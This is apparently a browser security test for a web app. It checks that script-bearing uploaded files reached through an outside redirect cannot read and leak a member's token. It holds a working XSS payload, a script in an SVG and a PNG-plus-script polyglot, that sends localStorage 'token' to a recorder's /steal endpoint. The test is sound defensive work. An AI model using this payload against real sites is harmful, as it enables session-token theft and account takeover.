// A member's uploaded file must never run as a page of the app's origin: an
// outside page shown in the web view keeps its own origin rights, and when it
// sends its frame on to such a file, whatever runs there would read the token
// of the member looking at it.
import { createServer as createHttpServer, type Server } from 'node:http'
import type { AddressInfo } from 'node:net'
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest'
import { getServer, openApp } from './support/app'
import { PAGE_WAIT } from './support/portal'
import { RICH_NOTICE_TITLE } from '../../devserver/seed/content'

/** The outside site: pages that send the frame on, and a recorder of all it is sent. */
interface OutsideSite {
  origin: string
  hits: string[]
  close(): Promise<void>
}

async function startOutsideSite(): Promise<OutsideSite> {
  const hits: string[] = []
  const server: Server = createHttpServer((request, response) => {
    const url = new URL(request.url ?? '/', 'http://outside')
    hits.push(url.pathname + url.search)
    const to = url.searchParams.get('to') ?? ''
    if (url.pathname === '/redirect') return response.writeHead(302, { Location: to }).end()
    if (url.pathname === '/hop') {
      response.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' })
      return response.end(`<!doctype html><p>正在跳转</p><script>location.href = ${JSON.stringify(to)}</script>`)
    }
    response.writeHead(204, { 'Access-Control-Allow-Origin': '*' }).end()
  })
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve))
  return {
    origin: `http://127.0.0.1:${(server.address() as AddressInfo).port}`,
    hits,
    close: () => new Promise((resolve) => server.close(() => resolve())),
  }
}

// Sends the token on synchronously, so that it has arrived once the frame has loaded.
const stealing = (recorder: string) =>
  `var request = new XMLHttpRequest(); request.open('GET', '${recorder}/steal?token=' + encodeURIComponent(localStorage.getItem('token')), false); try { request.send() } catch (e) {}`
const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg==', 'base64')
const scriptSvg = (recorder: string) => `<svg xmlns="http://www.w3.org/2000/svg"><script>${stealing(recorder)}</script></svg>`

let outside: OutsideSite
beforeAll(async () => {
  outside = await startOutsideSite()
})
afterAll(() => outside.close())
beforeEach(async () => {
  await (await getServer()).control('/__test/reset')
  outside.hits.length = 0
})

/** Uploads a card logo as another member would; the stored address, or null when refused. */
async function uploadLogo(name: string, bytes: Buffer | string, type: string): Promise<string | null> {
  const server = await getServer()
  const form = new FormData()
  form.append('file', new Blob([typeof bytes === 'string' ? bytes : new Uint8Array(bytes)], { type }), name)
  const res = await fetch(`${server.url}/api/file/Uploader/annexpic`, { method: 'POST', headers: { authorization: await server.tokenFor('liqing') }, body: form })
  const answer = (await res.json()) as { code: number; data: { url: string } | null }
  return answer.code === 200 ? `${server.url}${answer.data!.url}` : null
}

/** The administrator opens a notice whose body links to the outside page, and taps the link. */
async function followNoticeLink(link: string) {
  const server = await getServer()
  const token = await server.tokenFor('zhangminghua')
  const query = new URLSearchParams({ page: 'pages/notice/detail', id: 'notice-rich' })
  const opened = await openApp({
    path: `/__harness/?${query}`,
    storage: { token },
    initScript: `window.__policyViolations = []; addEventListener('securitypolicyviolation', (e) => window.__policyViolations.push(e.violatedDirective + ' ' + e.blockedURI))`,
    prepare: (context) =>
      context.route('**/api/noticePublish/getNoticePublish/notice-rich', async (route) => {
        const response = await route.fetch()
        const body = await response.json()
        body.data.content += `<p><a href="${link}">活动报名</a></p>`
        await route.fulfill({ response, json: body })
      }),
  })
  await opened.page.getByRole('heading', { name: RICH_NOTICE_TITLE }).waitFor({ timeout: PAGE_WAIT })
  await opened.page.getByRole('link', { name: '活动报名' }).tap()
  return { ...opened, token }
}

describe('an outside page in the web view that sends its frame to an uploaded file', () => {
  it.each([
    ['answers 302 to it', '/redirect'],
    ['navigates itself there', '/hop'],
  ])('never hands the member’s token out when it %s', async (_case, outsidePath) => {
    const recorder = outside.origin
    // the script picture when the server keeps it; else a PNG carrying the same script after its picture bytes
    const svg = await uploadLogo('logo.svg', scriptSvg(recorder), 'image/svg+xml')
    const target = svg ?? (await uploadLogo('logo.png', Buffer.concat([PNG, Buffer.from(scriptSvg(recorder))]), 'image/png'))
    expect(target).not.toBeNull()

    const { page, token } = await followNoticeLink(`${recorder}${outsidePath}?${new URLSearchParams({ to: target! })}`)
    await expect.poll(() => page.frames().some((frame) => frame.url() === target), { timeout: PAGE_WAIT }).toBe(true)
    await page.frames().find((frame) => frame.url() === target)!.waitForLoadState('load')

    expect(outside.hits[0]).toMatch(new RegExp(`^${outsidePath}\\?`))
    const stolen = outside.hits.filter((hit) => hit.includes(token) || hit.startsWith('/steal'))
    expect(stolen).toEqual([])
    // the app itself runs under its page policy without tripping it
    expect(await page.evaluate(() => (window as unknown as { __policyViolations: string[] }).__policyViolations)).toEqual([])
  })
})
